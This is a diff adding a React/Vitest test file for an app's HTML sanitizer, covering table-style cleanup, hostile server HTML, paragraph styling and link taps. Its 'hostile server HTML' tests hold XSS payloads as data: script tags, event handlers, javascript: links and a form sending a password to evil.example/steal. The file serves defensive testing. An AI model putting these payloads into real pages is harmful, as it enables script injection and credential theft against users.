@@ -1,0 +1,207 @@
+import { afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
+import { fireEvent, screen } from '@testing-library/react';
+import type { ReactNode } from 'react';
+import { BuildContextDialogContext, type BuildContextDialog } from '@/common/extensions/build_context_dialog';
+import { AppEnvironment } from '@/common/utils/app_environment';
+import { HtmlUtils } from '@/common/utils/html_utils';
+import { renderKit } from '@/common/widgets/test_kit';
+import { LaunchMode, urlLauncher } from '@/platform/url_launcher/index';
+import { MemoryUrlLauncher } from '@/platform/url_launcher/memory';
+
+function fakeDialogs(): BuildContextDialog & { readonly errors: string[] } {
+  const errors: string[] = [];
+  const ignore = () => undefined;
+  return {
+    errors,
+    showError: (message) => errors.push(message),
+    showApiError: ignore,
+    showAlert: ignore,
+    showConfirmDialog: ignore,
+    showCustomDialog: ignore,
+    showToastMsg: ignore,
+    toast: ignore,
+  };
+}
+
+let dialogs: ReturnType<typeof fakeDialogs>;
+let launcher: MemoryUrlLauncher;
+
+function show(view: ReactNode) {
+  return renderKit(<BuildContextDialogContext.Provider value={dialogs}>{view}</BuildContextDialogContext.Provider>);
+}
+
+const noMarginConfig = { shrinkWrap: true, styles: {}, extensions: [] };
+
+beforeAll(async () => {
+  await AppEnvironment.setup(async () => ({ FLAVOR: 'DEV', BUNDLE_ID: 'com.kestrelpoint.app.dev' }));
+});
+
+beforeEach(() => {
+  dialogs = fakeDialogs();
+  launcher = new MemoryUrlLauncher();
+  urlLauncher.set(launcher);
+  vi.spyOn(console, 'warn').mockImplementation(() => undefined);
+});
+
+afterEach(() => {
+  urlLauncher.reset();
+  vi.restoreAllMocks();
+});
+
+describe('HtmlUtils.sanitizeApiTableStyles', () => {
+  it.each([
+    ['a table loses its fixed width', '<table style="width: 600px" border="1"><tbody><tr><td>a</td></tr></tbody></table>', '<table border="1"><tbody><tr><td>a</td></tr></tbody></table>'],
+    [
+      'a cell keeps only its background colour',
+      '<table><tbody><tr><td style="width: 120px; background-color: #eeeeee; font-size: 9pt">a</td></tr></tbody></table>',
+      '<table><tbody><tr><td style="background-color: #eeeeee">a</td></tr></tbody></table>',
+    ],
+    [
+      'a declaration in capitals is kept as written',
+      '<table><tbody><tr><td style="BACKGROUND-COLOR: Red;width:1px">a</td></tr></tbody></table>',
+      '<table><tbody><tr><td style="BACKGROUND-COLOR: Red">a</td></tr></tbody></table>',
+    ],
+    ['a cell with only a text colour loses its style', '<table><tbody><tr><td style="color: red">a</td></tr></tbody></table>', '<table><tbody><tr><td>a</td></tr></tbody></table>'],
+    ['a cell style of spaces is left alone', '<table><tbody><tr><td style="   ">a</td></tr></tbody></table>', '<table><tbody><tr><td style="   ">a</td></tr></tbody></table>'],
+    ['declarations without a name are dropped', '<table><tbody><tr><td style=":red; background-color:blue;;">a</td></tr></tbody></table>', '<table><tbody><tr><td style="background-color:blue">a</td></tr></tbody></table>'],
+    [
+      'header cells and rows keep their styles',
+      '<table><tbody><tr style="height: 9px"><th style="width: 9px">h</th></tr></tbody></table>',
+      '<table><tbody><tr style="height: 9px"><th style="width: 9px">h</th></tr></tbody></table>',
+    ],
+    ['the head is dropped', '<html><head><title>t</title></head><body><p>b</p></body></html>', '<p>b</p>'],
+  ])('%s', (_case, html, cleaned) => {
+    expect(HtmlUtils.sanitizeApiTableStyles(html)).toBe(cleaned);
+  });
+});
+
+describe('hostile server HTML', () => {
+  it.each([
+    ['a script', '<p>Hello<script>window.kpHostile = 1</script></p>', 'script'],
+    ['an event handler', '<p onclick="window.kpHostile = 1">Hello</p><img src="https://cdn.example.com/a.png" onerror="window.kpHostile = 1">', '[onclick], [onerror]'],
+    ['a style sheet', '<style>body { display: none }</style><p>Hello</p>', 'style'],
+    ['a form', '<form action="https://evil.example/steal"><input name="password"></form><p>Hello</p>', 'form'],
+    ['plug-ins', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><p>Hello</p>', 'object, embed'],
+    ['a base', '<base href="https://evil.example/"><p>Hello</p>', 'base'],
+    ['a plain http frame', '<iframe src="http://evil.example/"></iframe><p>Hello</p>', 'iframe'],
+    ['a javascript: frame', '<iframe src="javascript:parent.kpHostile=1"></iframe><p>Hello</p>', 'iframe'],
+  ])('removes %s and keeps the text', (_case, html, forbidden) => {
+    const { container } = show(HtmlUtils.noMarginHtml(html, HtmlUtils.defaultBaseStyle));
+    expect(container.querySelector(forbidden)).toBeNull();
+    expect(screen.getByText('Hello')).toBeTruthy();
+  });
+
+  it.each(['javascript:alert(1)', ' JaVaScRiPt:alert(1)', 'data:text/html,<script>alert(1)</script>', 'intent://scan#Intent;end'])('gives a link to %j no address', (href) => {
+    const { container } = show(HtmlUtils.noMarginHtml(`<a href="${href}">tap</a>`, HtmlUtils.defaultBaseStyle));
+    const link = container.querySelector('a');
+    expect(link?.textContent).toBe('tap');
+    expect(link?.hasAttribute('href')).toBe(false);
+  });
+
+  it.each(['fixed', 'ABSOLUTE', 'sticky'])('keeps a %s element in the text, where it cannot cover the app', (position) => {
+    const { container } = show(HtmlUtils.noMarginHtml(`<div style="position: ${position}; top: 0; z-index: 9999; color: red">Hello</div>`, HtmlUtils.defaultBaseStyle));
+    const element = screen.getByText('Hello');
+    expect(element.style.position).toBe('');
+    expect(element.style.color).toBe('red');
+    expect(container.querySelector('.kp-html [style*="fixed"], .kp-html [style*="absolute"], .kp-html [style*="sticky"]')).toBeNull();
+  });
+
+  it('keeps an https frame, sandboxed without its own origin or top navigation', () => {
+    const { container } = show(HtmlUtils.noMarginHtml('<iframe src="https://www.youtube.com/embed/abc" width="560" height="315"></iframe>', HtmlUtils.defaultBaseStyle));
+    const frame = container.querySelector('iframe');
+    expect(frame?.getAttribute('src')).toBe('https://www.youtube.com/embed/abc');
+    const sandbox = frame?.getAttribute('sandbox') ?? '';
+    expect(sandbox.split(' ')).toContain('allow-scripts');
+    expect(sandbox).not.toMatch(/allow-same-origin|allow-top-navigation/);
+  });
+
+  it('keeps inline frame content in a sandbox of its own origin, sends no request for its address, and opens its links outside', () => {
+    const srcdoc = '<img src=x onerror=parent.kpHostile=1><a href=https://example.com>out</a>';
+    const { container } = show(HtmlUtils.noMarginHtml(`<iframe srcdoc="${srcdoc}" src="https://cdn.example.com/ignored"></iframe>`, HtmlUtils.defaultBaseStyle));
+    const frame = container.querySelector('iframe');
+    expect(frame?.hasAttribute('src')).toBe(false);
+    expect(frame?.getAttribute('srcdoc')).toBe(`<base target="_blank">${srcdoc}`);
+    expect(frame?.getAttribute('sandbox')).not.toMatch(/allow-same-origin|allow-top-navigation/);
+  });
+
+  it.each([
+    ['falls back to its https address', 'src="https://cdn.example.com/page"', 'https://cdn.example.com/page'],
+    ['goes when it has no address', '', undefined],
+  ])('drops inline content that could break out of its attribute: the frame %s', (_case, src, shown) => {
+    const { container } = show(HtmlUtils.noMarginHtml(`<iframe srcdoc="<script>parent.kpHostile = 1</script>" ${src}></iframe><p>Hello</p>`, HtmlUtils.defaultBaseStyle));
+    const frame = container.querySelector('iframe');
+    expect(frame?.hasAttribute('srcdoc') ?? false).toBe(false);
+    expect(frame?.getAttribute('src') ?? undefined).toBe(shown);
+  });
+
+  it('keeps the allowed markup: text, emphasis, lists, tables, images and links', () => {
+    const html = '<h3>Title</h3><p><b>bold</b> and <i>italic</i></p><ul><li>one</li></ul><table><tr><td>cell</td></tr></table><img src="https://cdn.example.com/a.png"><a href="https://example.com/x">link</a>';
+    const { container } = show(HtmlUtils.noMarginHtml(html, HtmlUtils.defaultBaseStyle));
+    expect(container.querySelector('h3')?.textContent).toBe('Title');
+    expect(container.querySelector('b')?.textContent).toBe('bold');
+    expect(container.querySelector('li')?.textContent).toBe('one');
+    expect(container.querySelector('td')?.textContent).toBe('cell');
+    expect(container.querySelector('[data-testid="html-image"] img')?.getAttribute('src')).toBe('https://cdn.example.com/a.png');
+    expect(container.querySelector('a')?.getAttribute('href')).toBe('https://example.com/x');
+  });
+});
+
+describe('house styles', () => {
+  const paragraph = (container: HTMLElement) => {
+    const p = container.querySelector('p');
+    if (p === null) throw new Error('no paragraph rendered');
+    return p.style;
+  };
+
+  it('gives paragraphs 4 left and right and 10 below in noMargin content, and none in compact content', () => {
+    const margins = (style: CSSStyleDeclaration) => [style.marginTop, style.marginRight, style.marginBottom, style.marginLeft];
+    expect(margins(paragraph(show(HtmlUtils.noMargin(noMarginConfig, '<p>a</p>')).container))).toEqual(['0px', '4px', '10px', '4px']);
+    const compact = paragraph(show(HtmlUtils.compact(noMarginConfig, '<p>a</p>')).container);
+    expect(margins(compact)).toEqual(['0px', '0px', '0px', '0px']);
+    expect(compact.fontSize).toContain('14px');
+  });
+
+  it('replaces the built-in paragraph style with a caller’s style for "p"', () => {
+    const style = paragraph(show(HtmlUtils.noMarginHtml('<p>a</p>', HtmlUtils.defaultBaseStyle, { style: { p: { color: 'rgb(255, 0, 0)' } } })).container);
+    expect(style.color).toBe('rgb(255, 0, 0)');
+    expect(style.marginBottom).toBe('');
+  });
+
+  it('lets an element’s own inline style win over its tag style', () => {
+    const { container } = show(HtmlUtils.noMarginHtml('<table><tr><td style="background-color: rgb(1, 2, 3); padding: 2px">a</td></tr></table>', HtmlUtils.defaultBaseStyle));
+    const cell = container.querySelector('td');
+    expect(cell?.style.backgroundColor).toBe('rgb(1, 2, 3)');
+    expect(cell?.style.borderTopStyle).toBe('solid');
+  });
+});
+
+describe('link taps', () => {
+  it('opens a link of noMargin content with the launcher in its default mode', () => {
+    show(HtmlUtils.noMargin(noMarginConfig, '<a href="https://example.com/notice">notice</a>'));
+    fireEvent.click(screen.getByText('notice'));
+    expect(launcher.opened).toEqual([{ url: 'https://example.com/notice', mode: LaunchMode.platformDefault }]);
+  });
+
+  it('shows the plain error for a link without an address in noMargin content', () => {
+    show(HtmlUtils.noMargin(noMarginConfig, '<a>nowhere</a>'));
+    fireEvent.click(screen.getByText('nowhere'));
+    expect(dialogs.errors).toEqual(['Error']);
+  });
+
+  it('shows the failure of a launch in noMargin content', async () => {
+    launcher.openResult = false;
+    show(HtmlUtils.noMargin(noMarginConfig, '<a href="tel:123">call</a>'));
+    fireEvent.click(screen.getByText('call'));
+    await vi.waitFor(() => expect(dialogs.errors).toEqual(['Error: Could not launch tel:123']));
+  });
+
+  it.each([
+    ['without an address', '<a>nowhere</a>'],
+    ['with a refused address', '<a href="javascript:alert(1)">nowhere</a>'],
+  ])('shows "Unable to launch the page" for a link %s in noMarginHtml content', async (_case, html) => {
+    show(HtmlUtils.noMarginHtml(html, HtmlUtils.defaultBaseStyle));
+    fireEvent.click(screen.getByText('nowhere'));
+    await vi.waitFor(() => expect(dialogs.errors).toEqual(['Unable to launch the page']));
+    expect(launcher.opened).toEqual([]);
+  });
+});
